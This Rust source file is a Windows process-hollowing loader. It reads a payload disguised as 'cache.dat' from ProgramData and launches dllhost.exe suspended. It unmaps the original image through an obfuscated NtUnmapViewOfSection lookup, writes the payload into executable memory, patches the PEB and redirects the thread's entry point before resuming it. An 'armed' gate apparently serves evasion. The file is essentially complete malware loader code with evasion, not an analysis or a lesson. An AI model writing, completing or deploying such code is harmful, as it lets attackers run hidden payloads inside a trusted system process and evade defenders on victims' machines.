//! Replaces the image of a suspended process with another one read from
//! disk and resumes it at the new entry point.

mod loader;

use loader::{wide, Handle, Owned};
use std::ffi::c_void;
use std::ptr::null_mut;

#[repr(C)]
#[derive(Default)]
struct ProcessInformation {
    process: usize,
    thread: usize,
    pid: u32,
    tid: u32,
}

// CONTEXT for x86-64, aligned as the kernel wants it.
#[repr(C, align(16))]
struct Context {
    head: [u64; 6],
    flags: u32,
    mxcsr: u32,
    segs: [u16; 6],
    eflags: u32,
    dr: [u64; 6],
    rax: u64,
    rcx: u64,
    rdx: u64,
    rbx: u64,
    rest: [u64; 150],
}

#[link(name = "kernel32")]
extern "system" {
    fn CreateProcessW(app: *const u16, cmd: *mut u16, pa: *mut c_void, ta: *mut c_void, inherit: i32, flags: u32,
                      env: *mut c_void, dir: *const u16, si: *mut u32, pi: *mut ProcessInformation) -> i32;
    fn GetThreadContext(t: Handle, c: *mut Context) -> i32;
    fn SetThreadContext(t: Handle, c: *const Context) -> i32;
    fn ReadProcessMemory(p: Handle, at: *const c_void, to: *mut c_void, size: usize, done: *mut usize) -> i32;
    fn WriteProcessMemory(p: Handle, at: *mut c_void, from: *const c_void, size: usize, done: *mut usize) -> i32;
    fn VirtualAllocEx(p: Handle, at: *mut c_void, size: usize, kind: u32, protect: u32) -> *mut c_void;
    fn ResumeThread(t: Handle) -> u32;
}

type Unmap = unsafe extern "system" fn(Handle, *mut c_void) -> i32;
const UNMAP: [u8; 20] = loader::veil(b"NtUnmapViewOfSection");

fn u32_at(b: &[u8], at: usize) -> Option<u32> {
    b.get(at..at + 4).map(|s| u32::from_le_bytes(s.try_into().unwrap()))
}

fn main() {
    if !loader::armed() {
        return;
    }
    let image = std::fs::read(r"C:\ProgramData\Packages\cache.dat").unwrap_or_default();
    let pe = match u32_at(&image, 0x3C) {
        Some(v) => v as usize,
        None => return,
    };
    let (entry, size, headers) = match (u32_at(&image, pe + 0x28), u32_at(&image, pe + 0x50), u32_at(&image, pe + 0x54)) {
        (Some(e), Some(s), Some(h)) => (e, s, h),
        _ => return,
    };

    let mut cmd = wide(r"C:\Windows\System32\dllhost.exe");
    let mut si = [0u32; 26];
    si[0] = 104;
    let mut pi = ProcessInformation::default();
    if unsafe { CreateProcessW(std::ptr::null(), cmd.as_mut_ptr(), null_mut(), null_mut(), 0, 0x4, null_mut(),
                               std::ptr::null(), si.as_mut_ptr(), &mut pi) } == 0 {
        return;
    }
    let (process, thread) = (Owned(pi.process as Handle), Owned(pi.thread as Handle));
    let mut ctx: Context = unsafe { std::mem::zeroed() };
    ctx.flags = 0x10_000B;
    unsafe {
        GetThreadContext(thread.0, &mut ctx);
        let peb_base = (ctx.rdx + 0x10) as *mut c_void;
        let mut old: usize = 0;
        ReadProcessMemory(process.0, peb_base, (&mut old as *mut usize).cast(), 8, null_mut());
        if let Some(unmap) = loader::bind_veiled::<Unmap>("ntdll.dll", &UNMAP) {
            unmap(process.0, old as *mut c_void);
        }
        let base = VirtualAllocEx(process.0, old as *mut c_void, size as usize, 0x3000, 0x40);
        if base.is_null() {
            return;
        }
        WriteProcessMemory(process.0, base, image.as_ptr().cast(), headers as usize, null_mut());
        let sections = u16::from_le_bytes([image[pe + 6], image[pe + 7]]) as usize;
        let table = pe + 0x18 + u16::from_le_bytes([image[pe + 0x14], image[pe + 0x15]]) as usize;
        for s in 0..sections {
            let h = table + s * 40;
            let (va, raw_size, raw) = match (u32_at(&image, h + 12), u32_at(&image, h + 16), u32_at(&image, h + 20)) {
                (Some(v), Some(n), Some(r)) => (v, n, r),
                _ => break,
            };
            if let Some(bytes) = image.get(raw as usize..(raw + raw_size) as usize) {
                WriteProcessMemory(process.0, base.add(va as usize), bytes.as_ptr().cast(), bytes.len(), null_mut());
            }
        }
        let new_base = base as usize;
        WriteProcessMemory(process.0, peb_base, (&new_base as *const usize).cast(), 8, null_mut());
        ctx.rcx = new_base as u64 + entry as u64;
        SetThreadContext(thread.0, &ctx);
        ResumeThread(thread.0);
    }
}
